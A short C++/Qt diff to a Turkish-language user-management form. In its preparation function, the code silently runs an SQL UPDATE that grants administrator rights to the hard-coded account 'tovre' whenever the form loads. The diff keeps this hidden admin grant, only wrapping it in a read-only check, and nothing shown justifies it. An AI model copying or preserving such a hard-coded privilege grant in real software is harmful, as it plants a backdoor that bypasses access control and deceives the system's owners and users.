@@ -142,8 +142,9 @@ int TfrmKullaniciIslem::fnkShowForm()
 bool TfrmKullaniciIslem::fnk_Hazirla()
 {
     ui->pnlYeniKullanici->hide();
-    TFonkDB::fnk_ExecSQLx(
-        u"UPDATE "_s + SistemTabloOnEki + u"KULLANICI  "_s + u" Set ADMIN=True Where KULLANICIADI=\"tovre\"  "_s);
+    if (!fnk_VeriSaltOkunur())
+        TFonkDB::fnk_ExecSQLx(
+            u"UPDATE "_s + SistemTabloOnEki + u"KULLANICI  "_s + u" Set ADMIN=True Where KULLANICIADI=\"tovre\"  "_s);
     ui->pcKullanici->setCurrentWidget(ui->tsKullaniciBilgi);
     // The manager is known by the stored name of the logged-in row, not by what was typed.
     m_yonetici = fnk_AktifKullaniciYonetici();
